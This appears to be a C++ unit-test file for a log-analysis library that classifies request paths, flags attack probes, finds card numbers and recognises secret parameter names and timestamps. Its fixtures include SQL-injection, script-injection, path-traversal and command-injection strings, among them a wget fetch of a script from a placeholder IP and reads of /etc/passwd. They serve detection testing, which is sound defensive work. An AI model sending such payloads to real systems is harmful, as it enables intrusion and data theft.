#include "logs/requests/recognition.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "core/text.h"

namespace tarv {
namespace {

struct PathCase {
  std::string path;
  uint32_t bits;
};

TEST(ClassifyPath, ExtensionsWordsAndLoginPages) {
  const PathCase cases[] = {
      {"/static/app.min.JS", kPathStatic},
      {"/css/site.css.map", kPathStatic},
      {"/favicon.ico", kPathStatic},
      {"/fonts/inter.woff2", kPathStatic},
      {"/download/setup.msi", kPathDownload},
      {"/files/Report.PDF", kPathDownload},
      {"/archive.tar.gz", kPathDownload},
      {"/.git/config", kPathSensitive},
      {"/.env", kPathSensitive},
      {"/backup.sql", kPathSensitive},
      {"/server-status", kPathSensitive},
      {"/cgi-bin/../../etc/passwd", kPathSensitive},
      {"/wp-admin/index.php", kPathAdmin},
      {"/phpmyadmin/index.php", kPathAdmin},
      {"/actuator/health", kPathAdmin},
      {"/admin.php.bak", kPathAdmin | kPathSensitive},
      {"/account/login", kPathLogin | kPathLoginPage},
      {"/account/Login.aspx", kPathLogin | kPathLoginPage},
      {"/Account/LogOn", kPathLogin | kPathLoginPage},
      {"/wp-login.php", kPathLogin | kPathLoginPage},
      {"/signin-help.php", kPathLogin | kPathLoginPage},
      {"/api/token/refresh", kPathLogin},
      {"/auth/callback.html", kPathLogin},
      {"/oauth/authorize", kPathLogin},
      {"/login/reset", kPathLogin},
      {"/user/log-in", 0},  // a login page name, but no login word
      {"/products/42", 0},
      {"/", 0},
      {"", 0},
  };
  for (const PathCase& c : cases) EXPECT_EQ(ClassifyPath(c.path), c.bits) << c.path;
}

TEST(ClassifyPath, LooksAtTheFirst512BytesOnly) {
  std::string inside = "/" + std::string(506, 'a') + "/.env";  // the word ends at byte 512
  ASSERT_EQ(inside.size(), 512u);
  EXPECT_EQ(ClassifyPath(inside), kPathSensitive);
  std::string beyond = "/" + std::string(507, 'a') + "/.env";
  EXPECT_EQ(ClassifyPath(beyond), 0u);
  // The extension is that of the cut text too.
  EXPECT_EQ(ClassifyPath("/" + std::string(508, 'a') + ".css"), 0u);
  EXPECT_EQ(ClassifyPath("/" + std::string(507, 'a') + ".css"), kPathStatic);
}

struct AttackCase {
  std::string path;
  std::string query;
  uint32_t bits;
};

TEST(FindAttackPattern, RealProbes) {
  const AttackCase cases[] = {
      {"/search", "q=union select", kAttackSql},
      {"/Search", "Q=Union+Select+password+FROM+users", kAttackSql},
      {"/index.php", "id=1%27%20OR%201=1--", kAttackSql},
      {"/item", "id=1;SELECT SLEEP(5)", kAttackSql},
      {"/item", "id=1';waitfor+delay+'0:0:5'--", kAttackSql},
      {"/", "x=<script>", kAttackScript},
      {"/", "q=%3Cscript%3Ealert(document.cookie)%3C/script%3E", kAttackScript},
      {"/", "q=<svg/onload=alert(1)>", kAttackScript},
      {"/..%2f..%2fetc", "", kAttackTraversal},
      {"/page", "file=../../../../etc/passwd", kAttackTraversal},
      {"/..\\..\\windows\\win.ini", "", kAttackTraversal},
      {"/%2e%2e/%2e%2e/boot.ini", "", kAttackTraversal},
      {"/", "x=$(id)", kAttackCommand},
      {"/", "x=`id`", kAttackCommand},
      {"/api", "cmd=;wget http://203.0.113.9/x.sh", kAttackCommand},
      {"/cgi-bin/../../../../bin/sh", "", kAttackTraversal | kAttackCommand},
      {"/scripts/..%5c../winnt/system32/cmd.exe", "/c+dir", kAttackTraversal | kAttackCommand},
      {"/x", "a=<script>&b=../&c=|cat /etc/passwd&d=' or 1=1",
       kAttackSql | kAttackScript | kAttackTraversal | kAttackCommand},
  };
  for (const AttackCase& c : cases)
    EXPECT_EQ(FindAttackPattern(c.path, c.query), c.bits) << c.path << "?" << c.query;
}

TEST(FindAttackPattern, HarmlessRequests) {
  const AttackCase cases[] = {
      {"/products", "id=1", 0},
      {"/union select", "", 0},  // no suspicious byte, and the words only in the
                                 // path
      {"/name", "who=O'Brien", 0},
      {"/${jndi}", "", 0},
      {"/a.b.c", "v=1.2.3", 0},
      {"", "", 0},
  };
  for (const AttackCase& c : cases)
    EXPECT_EQ(FindAttackPattern(c.path, c.query), c.bits) << c.path << "?" << c.query;
}

// Attack words are looked for only in requests with a byte attacks use or
// "..": "cmd.exe" alone is no probe. Every byte value, at places around the
// 8-byte words and 64-byte windows the bytes are read in, in path and query.
TEST(FindAttackPattern, WordsCountOnlyBesideASuspiciousByte) {
  const std::string signs = "$%'(;<>\\`|";
  for (int value = 1; value < 256; ++value) {
    const char c = static_cast<char>(value);
    const uint32_t expected = signs.find(c) != std::string::npos ? uint32_t{kAttackCommand} : 0u;
    for (size_t at : {0, 7, 8, 62, 63, 64, 100, 126, 127, 139}) {
      const std::string text = std::string(at, 'a') + c + std::string(139 - at, 'b');
      EXPECT_EQ(FindAttackPattern("/" + text + "/cmd.exe", ""), expected) << value << " at " << at;
      EXPECT_EQ(FindAttackPattern("/cmd.exe", text), expected) << value << " at " << at << " in the query";
    }
  }
  for (size_t at : {0, 6, 7, 8, 61, 62, 63, 64, 125, 126, 137}) {
    const std::string pair = std::string(at, 'a') + ".." + std::string(140 - at, 'b');
    EXPECT_EQ(FindAttackPattern("/" + pair + "/cmd.exe", ""), kAttackCommand) << at;
    EXPECT_EQ(FindAttackPattern("/cmd.exe", pair), kAttackCommand) << at;
    const std::string apart = std::string(at, 'a') + ".b." + std::string(140 - at, 'b');
    EXPECT_EQ(FindAttackPattern("/" + apart + "/cmd.exe", ""), 0u) << at;
  }
}

TEST(FindAttackPattern, TextIsCutAt1024Bytes) {
  std::string longPath(1024, 'a');
  EXPECT_EQ(FindAttackPattern("/" + longPath, "x=<script>"), 0u);  // the query is not appended
  std::string path = "/" + std::string(1000, 'a');
  EXPECT_EQ(FindAttackPattern(path, "x=<script>"), kAttackScript);
  EXPECT_EQ(FindAttackPattern(path, std::string(16, 'b') + "<script>"), 0u);  // cut inside the word
  EXPECT_EQ(FindAttackPattern(path, std::string(15, 'b') + "<script>"), kAttackScript);  // ends at 1024
}

struct CardCase {
  std::string text;
  std::string card;  // empty: none
};

TEST(FindCardNumber, IssuersLengthsAndLuhn) {
  const CardCase cases[] = {
      // Test numbers of each issuer, and each row's edges.
      {"4111111111111111", "4111111111111111"},
      {"4222222222222", "4222222222222"},
      {"4111111111111111110", "4111111111111111110"},
      {"5555555555554444", "5555555555554444"},
      {"5105105105105100", "5105105105105100"},
      {"2223003122003222", "2223003122003222"},
      {"2221111111111112", "2221111111111112"},
      {"2720111111111118", "2720111111111118"},
      {"378282246310005", "378282246310005"},
      {"371449635398431", "371449635398431"},
      {"6011111111111117", "6011111111111117"},
      {"6011000990139424", "6011000990139424"},
      {"6011111111111111110", "6011111111111111110"},
      {"6511111111111112", "6511111111111112"},
      {"64411111111111112", "64411111111111112"},
      {"6491111111111111114", "6491111111111111114"},
      {"3530111333300000", "3530111333300000"},
      {"3566002020360505", "3566002020360505"},
      {"3528111111111110", "3528111111111110"},
      {"358911111111111113", "358911111111111113"},
      {"30569309025904", "30569309025904"},
      {"30011111111119", "30011111111119"},
      {"36227206271667", "36227206271667"},
      {"38520000023237", "38520000023237"},
      // Luhn fails.
      {"4111111111111112", ""},
      // Luhn holds but the issuer's lengths or prefixes do not.
      {"41111111111114", ""},
      {"411111111111116", ""},
      {"511111111111115", ""},
      {"3711111111111117", ""},
      {"3611111111111118", ""},
      {"601111111111116", ""},
      {"2220111111111113", ""},
      {"2721111111111117", ""},
      {"3527111111111111", ""},
      {"3590111111111113", ""},
      {"30611111111116", ""},
      {"6431111111111119", ""},
      {"1234567812345670", ""},
      // Runs of more than 19 digits are never cards, not even in part.
      {"41111111111111111115", ""},
      {"65111111111111111116", ""},
      {"", ""},
      {"no digits at all", ""},
  };
  for (const CardCase& c : cases) EXPECT_EQ(FindCardNumber(c.text), c.card) << c.text;
}

TEST(FindCardNumber, FindsTheFirstCardInsideText) {
  std::string query = "order=12&pan=4111111111111112&cc=5555555555554444&x=4111111111111111";
  std::string_view card = FindCardNumber(query);
  EXPECT_EQ(card, "5555555555554444");
  EXPECT_EQ(card.data(), query.data() + query.find("5555"));  // a view into the text, not a copy

  EXPECT_EQ(FindCardNumber("/pay/4111111111111111/confirm"), "4111111111111111");
}

// A number written in groups is a card number too: a group of four, then
// groups of one to six digits behind one kind of separator.
TEST(FindCardNumber, GroupedNumbers) {
  struct Case {
    std::string text;
    std::string card;
  };
  const Case cases[] = {
      {"card=4111-1111-1111-1111", "4111-1111-1111-1111"},
      {"card=4111 1111 1111 1111&x", "4111 1111 1111 1111"},
      {"?c=4111+1111+1111+1111", "4111+1111+1111+1111"},
      {"/p/4111%201111%201111%201111/", "4111%201111%201111%201111"},
      {"amex 3782 822463 10005.", "3782 822463 10005"},
      {"visa 4222 2222 2222 2", "4222 2222 2222 2"},
      // The longest chain that is a number; more groups behind it stay out.
      {"4111-1111-1111-1111-77", "4111-1111-1111-1111"},
      // The first group of four decides where a number starts.
      {"55 4111 1111 1111 1111", "4111 1111 1111 1111"},
      // A digit run before a grouped number is found first when it is one.
      {"5555555555554444 4111 1111 1111 1111", "5555555555554444"},
      {"4111 1111 1111 1111 5555555555554444", "4111 1111 1111 1111"},
      // No card: mixed separators, a failing Luhn check, groups of seven, two
      // groups, a first group of three, W3C number fields.
      {"4111 1111-1111-1111", ""},
      {"4111 1111 1111 1112", ""},
      {"4111 1111111 11111", ""},
      {"4111 111111111111", ""},
      {"411 1111 1111 1111 1", ""},
      {"2026-09-12 07:00:01 404 0 2 5123 412 156", ""},
  };
  for (const Case& c : cases) EXPECT_EQ(FindCardNumber(c.text), c.card) << c.text;
}

// The search steps over texts 13 bytes at a time: a card must be found at
// every offset, after runs just too short or too long to be one.
TEST(FindCardNumber, FoundAtEveryOffsetAfterNearMisses) {
  const std::string card = "5555555555554444";
  const std::string fillers[] = {
      "",
      "x",
      "123456789012/",                  // 12 digits
      "a1b22c333d",                     // short runs
      "41111111111111111111111&",       // 23 digits: too long
      "4111111111111112-",              // 16 digits failing Luhn
      "4111111111111111111111111111/",  // 28 digits
  };
  for (const std::string& filler : fillers) {
    for (size_t pad = 0; pad <= 14; ++pad) {
      std::string text = filler + std::string(pad, '.') + card + (pad % 2 ? "" : "?q=1234567890123");
      std::string_view found = FindCardNumber(text);
      EXPECT_EQ(found, card) << text;
      EXPECT_EQ(found.data(), text.data() + filler.size() + pad) << text;
    }
  }
  EXPECT_EQ(FindCardNumber("x1234567890123"), "");  // 13 digits, no issuer
  EXPECT_EQ(FindCardNumber("5555555555554444"
                           "5"),
            "");  // 17 digits
  EXPECT_EQ(FindCardNumber(std::string(200, '7') + "." + card), card);
}

TEST(IsSecretKey, WholeNamesInAnyCase) {
  for (const char* name : {"password", "passwd", "pwd", "pass", "secret", "client_secret", "token",
                           "access_token", "id_token", "refresh_token", "auth", "Authorization", "apikey",
                           "API_KEY", "api-key", "sessionid", "SESSION_ID", "jsessionid", "PhpSessId",
                           "ASP.NET_SessionId", "sig", "Signature", "X-Amz-Signature", "SAMLResponse", "jwt",
                           "session", "SID", "oauth_token", "OAuth_Signature", "code_verifier"}) {
    EXPECT_TRUE(IsSecretKey(name)) << name;
  }
  for (const char* name : {"key", "pw", "pas", "mytoken", "password2", "tokens", "access-token", "user",
                           "client_secrets", "refresh_tokens", "si", "signatures", "X-Amz-Signatur",
                           "ASP.NET_SessionIdX", "NET_SessionId", "sessions", "sids", "jwts", "SAMLRequest",
                           "oauth_verifier", "code_challenge", ""}) {
    EXPECT_FALSE(IsSecretKey(name)) << name;
  }
}

// Every byte of every listed name changed, dropped or followed by one more,
// a zero byte above all (the names are compared as padded words), against a
// plain reading of the list.
TEST(IsSecretKey, NearMissesOfEachName) {
  const std::vector<std::string> names = {"password",   "passwd",     "pwd",        "pass",          "secret",
                                          "client_secret", "token",   "access_token", "id_token",    "refresh_token",
                                          "auth",       "authorization", "apikey",   "api_key",       "api-key",
                                          "sessionid",  "session_id", "jsessionid", "phpsessid",
                                          "asp.net_sessionid", "sig", "signature", "x-amz-signature",
                                          "x-goog-signature", "samlresponse", "jwt", "session", "sid",
                                          "oauth_token", "oauth_signature", "code_verifier"};
  auto listed = [&](const std::string& text) {
    for (const std::string& name : names) {
      if (EqualsIgnoringAsciiCase(text, name)) return true;
    }
    return false;
  };
  std::vector<std::string> variants;
  for (const std::string& name : names) {
    std::string upper = name;
    for (char& c : upper) c = c >= 'a' && c <= 'z' ? static_cast<char>(c - 'a' + 'A') : c;
    variants.push_back(upper);
    variants.push_back(name.substr(1));
    variants.push_back(name.substr(0, name.size() - 1));
    for (const char extra : {'\0', 'a', 's', '_'}) {
      variants.push_back(name + extra);
      variants.push_back(extra + name);
    }
    for (size_t i = 0; i < name.size(); ++i) {
      for (const char c : {'\0', 'x', '-', '_', static_cast<char>(name[i] ^ 0x20), static_cast<char>(name[i] + 1),
                           static_cast<char>(0xC3)}) {
        std::string changed = name;
        changed[i] = c;
        variants.push_back(changed);
      }
    }
  }
  for (const std::string& text : variants) {
    EXPECT_EQ(IsSecretKey(text), listed(text)) << text;
  }
}

TEST(LooksLikeTimestamp, AcceptedForms) {
  for (const char* value :
       {"20260131", "202601311030", "20260131103015", "20260131103015123", "19700101", "20991231",
        "2026-01-31", "2026-01-31T10:30", "2026-01-31t10:30:15", "2026-01-31+10:30:15.123%2B01:00",
        "2026-01-31%2010%3A30", "2026-01-31 10:30:15Z", "2026-01-31T10:30:15.5z", "2026-01-31T10:30-0500",
        "2026-01-31T10%3a30%3a15%2b01:00", "2026-01-31T23:59:59.123456789-14:00"}) {
    EXPECT_TRUE(LooksLikeTimestamp(value)) << value;
  }
}

TEST(LooksLikeTimestamp, RejectedForms) {
  for (const char* value :
       {"",
        "2026013110",
        "2026013",
        "202601311",
        "20261301",
        "20260132",
        "19691231",
        "21000101",
        "202601312430",
        "202601311060",
        "20260131103060",
        "2026-13-01",
        "1969-12-31",
        "2026-01-00",
        "2026/01/31",
        "2026-01-31X10:30",
        "2026-01-31T24:00",
        "2026-01-31T10:60",
        "2026-01-31T10:30:60",
        "2026-01-31T10:3",
        "2026-01-31T10:30:",
        "2026-01-31T10:30.",
        "2026-01-31T10:30Zx",
        "2026-01-31T10:30+01",
        "2026-01-31T10:30+01:0",
        "2026-01-31T10:30+01:00x",
        "2026-01-31T10:30:15+01:00",  // a plain '+' stands for a blank
        "2026-01-31T10:30%2F",
        "2026-01-31%2",
        "2026-01-31%",
        "eyJhbGciOiJIUzI1NiJ9",
        "hunter2",
        "1700000000",
        "2026-01-31T10:30:15.123456789012345678901234567890Z"}) {  // decodes to more than 48 characters
    EXPECT_FALSE(LooksLikeTimestamp(value)) << value;
  }
}

}  // namespace
}  // namespace tarv
